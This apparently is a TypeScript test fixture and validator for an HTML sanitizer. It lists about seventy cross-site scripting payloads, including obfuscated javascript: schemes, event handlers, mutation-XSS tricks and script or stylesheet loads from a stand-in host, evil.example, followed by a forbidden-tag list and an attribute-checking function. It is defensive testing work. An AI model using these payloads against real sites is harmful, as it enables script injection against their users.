// Known script-injection payloads for the rich-text tests: each must come out harmless.
export const XSS_PAYLOADS: Array<[label: string, html: string]> = [
  ['script tag', '<script>alert(1)</script>'],
  ['script with src', '<script src="https://evil.example/x.js"></script>'],
  ['upper-case script', '<SCRIPT>alert(1)</SCRIPT>'],
  ['split script', '<scr<script>ipt>alert(1)</scr</script>ipt>'],
  ['img onerror', '<img src=x onerror=alert(1)>'],
  ['img onerror upper case', '<IMG SRC=x ONERROR="alert(1)">'],
  ['img onerror slash separator', '<img/src=x/onerror=alert(1)>'],
  ['img javascript src', '<img src="javascript:alert(1)">'],
  ['img srcset', '<img srcset="javascript:alert(1) 1x" src="ok.png">'],
  ['img svg data', '<img src="data:image/svg+xml,<svg onload=alert(1)>">'],
  ['img svg data base64', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['svg onload', '<svg onload=alert(1)></svg>'],
  ['svg script', '<svg><script>alert(1)</script></svg>'],
  ['svg animate href', '<svg><a><animate attributeName=href values=javascript:alert(1) /><text>x</text></a></svg>'],
  ['svg use xlink', '<svg><use xlink:href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>'],
  ['a javascript', '<a href="javascript:alert(1)">x</a>'],
  ['a mixed case', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  ['a tab entity', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
  ['a newline entity', '<a href="jav&#10;ascript:alert(1)">x</a>'],
  ['a decimal entity', '<a href="&#106;avascript:alert(1)">x</a>'],
  ['a hex entities all', '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)">x</a>'],
  ['a colon entity', '<a href="javascript&colon;alert(1)">x</a>'],
  ['a leading spaces', '<a href="   javascript:alert(1)">x</a>'],
  ['a leading control chars', '<a href="\u0001\u0002javascript:alert(1)">x</a>'],
  ['a leading space in quotes', '<a href=" javascript:alert(1)">x</a>'],
  ['a unquoted', '<a href=javascript:alert(1)>x</a>'],
  ['a vbscript', '<a href="vbscript:msgbox(1)">x</a>'],
  ['a data html', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['a data image on link', '<a href="data:image/png;base64,AAAA">x</a>'],
  ['a onclick', '<a href="https://ok.example" onclick="alert(1)">x</a>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['iframe src', '<iframe src="javascript:alert(1)"></iframe>'],
  ['object data', '<object data="javascript:alert(1)"></object>'],
  ['embed', '<embed src="javascript:alert(1)">'],
  ['form action', '<form action="javascript:alert(1)"><button>x</button></form>'],
  ['button formaction', '<button formaction="javascript:alert(1)">x</button>'],
  ['input autofocus', '<input onfocus=alert(1) autofocus>'],
  ['textarea autofocus', '<textarea autofocus onfocus=alert(1)>x</textarea>'],
  ['style import', '<style>@import "https://evil.example/x.css";</style>'],
  ['style url javascript', '<div style="background:url(javascript:alert(1))">x</div>'],
  ['style expression', '<div style="width:expression(alert(1))">x</div>'],
  ['style escaped url', '<p style="background:u&#92;rl(javascript:alert(1))">x</p>'],
  ['style moz binding', '<p style="-moz-binding:url(https://evil.example/x.xml#x)">x</p>'],
  ['style behavior', '<p style="behavior:url(x.htc)">x</p>'],
  ['math mglyph mutation', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['math mutation closing', '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>"></style></h1>'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
  ['template', '<template><img src=x onerror=alert(1)></template>'],
  ['base href', '<base href="javascript:alert(1)//">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['link import', '<link rel="import" href="https://evil.example/x.html">'],
  ['details ontoggle', '<details open ontoggle=alert(1)><summary>x</summary></details>'],
  ['body onload', '<body onload=alert(1)>x</body>'],
  ['unclosed tag', '<img src=x onerror=alert(1)'],
  ['unclosed script', '<script>alert(1)'],
  ['comment hiding img', '<!--<img src=x onerror=alert(1)>-->'],
  ['comment trick', '<!--><img src=x onerror=alert(1)>-->'],
  ['cdata', '<![CDATA[<img src=x onerror=alert(1)>]]>'],
  ['attribute breaking out', '<p title="x" onmouseover="alert(1)">x</p>'],
  ['event on allowed tag', '<p onclick="alert(1)" style="color:red">x</p>'],
  ['xmp', '<xmp><img src=x onerror=alert(1)></xmp>'],
  ['marquee onstart', '<marquee onstart=alert(1)>x</marquee>'],
  ['video source onerror', '<video><source onerror=alert(1)></video>'],
  ['audio src', '<audio src=x onerror=alert(1)></audio>'],
  ['select autofocus', '<select autofocus onfocus=alert(1)><option>x</option></select>'],
  ['isindex', '<isindex type=image src=1 onerror=alert(1)>'],
  ['backslash escaped quotes', '<img src=\\"x\\" onerror=\\"alert(1)\\">'],
  ['double img attrs', '<img src="ok.png" src="javascript:alert(1)" onerror="alert(1)">'],
  ['font with event', '<font color="red" onmouseover="alert(1)">x</font>'],
  ['td background', '<table><tr><td background="javascript:alert(1)">x</td></tr></table>'],
  ['a xlink href', '<a xlink:href="javascript:alert(1)">x</a>'],
  ['a protocol in entity-split name', '<a href="java\u0000script:alert(1)">x</a>'],
  ['a fullwidth colon', '<a href="javascript\uff1aalert(1)">x</a>'],
]

/** Elements that must never reach the page. */
export const FORBIDDEN_TAGS = [
  'script', 'iframe', 'object', 'embed', 'style', 'form', 'input', 'base', 'meta', 'link', 'svg',
  'math', 'textarea', 'button', 'select', 'template', 'noscript', 'frame', 'frameset', 'applet',
]

/**
 * Attributes whose value is checked as an address. Names are in lower case because they are
 * compared with the lowered name, so HREF is found as href.
 */
const URL_ATTRS = ['href', 'src', 'action', 'formaction', 'xlink:href', 'background', 'srcset', 'data', 'poster']

/**
 * Control characters and the space. Browsers drop tabs and line breaks inside a URL and control
 * characters in front of it, so a scheme split by them still works and has to be recognised. The g
 * flag removes every occurrence, and replace starts from the beginning each time, so sharing the
 * constant carries nothing from call to call.
 */
const NOISE = /[\u0000-\u0020\u007f-\u009f]/g
/**
 * The separator must follow the subtype directly: 'data:image/png;base64,AAAA' matches,
 * 'data:image/svg+xml,' does not, since SVG can carry script. It needs no i flag because it is
 * tested on lowered text, and without g, test keeps no position between calls.
 */
const RASTER = /^data:image\/(png|jpeg|jpg|gif|webp)[;,]/

/** What is wrong with one element's attributes, or null when nothing is. */
export function unsafeAttribute(tag: string, name: string, value: string): string | null {
  // Used for comparing only; the messages quote the name as it was given.
  const lower = name.toLowerCase()
  // Goes by the prefix, so no list of events has to be kept up to date. The value is not read:
  // even an empty onclick is reported.
  if (lower.startsWith('on')) return `handler ${name}`
  // Refused whatever they hold. A srcdoc is a whole document, and a srcset can list several
  // addresses, so looking at the start of the value would miss the later ones.
  if (lower === 'srcdoc' || lower === 'srcset') return `attribute ${name}`
  // Ordinary styling such as 'color:red' gets past this line and then counts as no address. The
  // words match anywhere in the value and in either case, and any url( is reported, even one that
  // names a plain image.
  if (lower === 'style' && /url\s*\(|expression|behavior|binding|javascript|@import/i.test(value)) return `style ${value}`
  // Other attributes are not followed as addresses, so a title that reads 'javascript:alert(1)' is
  // accepted as text.
  if (!URL_ATTRS.includes(lower)) return null
  // A tab inside 'jav ascript:' or control characters before it disappear, leaving
  // 'javascript:alert(1)'. Entities are not decoded here, so the value must come from a parsed
  // element, not from the markup. The trim also takes off outer white space that NOISE does not
  // list, such as a no-break space.
  const bare = value.trim().replace(NOISE, '').toLowerCase()
  // The colon is part of the test, so a relative path like 'javascript/x.png' passes, as does a
  // full-width colon, which does not end a scheme.
  if (bare.startsWith('javascript:') || bare.startsWith('vbscript:')) return `script URL ${name}=${value}`
  // A data URL is accepted in one place, a raster picture as the src of an img. The same PNG on a
  // link is reported, and so is an SVG in an img. The tag is compared as given, so callers must
  // pass it in lower case.
  if (bare.startsWith('data:') && !(tag === 'img' && lower === 'src' && RASTER.test(bare))) return `data URL ${name}=${value}`
  // Relative addresses and schemes not tested above, such as https, end here.
  return null
}
